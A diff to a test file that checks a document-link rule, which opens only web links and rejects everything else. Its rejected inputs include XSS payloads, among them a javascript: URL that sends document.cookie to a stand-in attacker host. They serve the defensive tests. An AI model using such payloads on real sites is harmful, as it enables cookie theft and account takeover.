@@ -1,6 +1,6 @@
 import { describe, expect, it } from "vitest";
 import { createFakeDevice } from "../testing/harness";
-import { openLink, readLink } from "./links";
+import { openDocument, openLink, readLink } from "./links";
 
 describe("the link rule", () => {
   it.each([
@@ -36,5 +36,26 @@ describe("the link rule", () => {
     expect(openLink(device, "javascript:alert(1)")).toBe(false);
     expect(openLink(device, "/docs/a.pdf")).toBe(false);
     expect(device.calls).toEqual(["openLink tel:+7123", "openLink https://a.example/x"]);
+  });
+});
+
+describe("the link rule for documents", () => {
+  // Links a bill or an information file may carry; only the web links are ever opened.
+  it.each([
+    ["https://school.test/upload/bills/bill-1001.pdf", "https://school.test/upload/bills/bill-1001.pdf"],
+    [" http://school.test/upload/a.pdf ", "http://school.test/upload/a.pdf"],
+    ["HTTPS://school.test/a.pdf", "https://school.test/a.pdf"],
+    ["javascript:alert('http://school.test')", null],
+    ["javascript:fetch('https://evil.test/?c='+document.cookie)//http", null],
+    ["data:text/html,<script>alert(1)</script>http", null],
+    ["tel:+74951234567", null],
+    ["mailto:office@school.test", null],
+    ["/upload/bills/bill-1001.pdf", null],
+    ["httpschool.test/a.pdf", null],
+    ["", null],
+  ])("%j opens %j", (href, opened) => {
+    const device = createFakeDevice();
+    expect(openDocument(device, href)).toBe(opened !== null);
+    expect(device.calls).toEqual(opened === null ? [] : [`openDocument ${opened}`]);
   });
 });
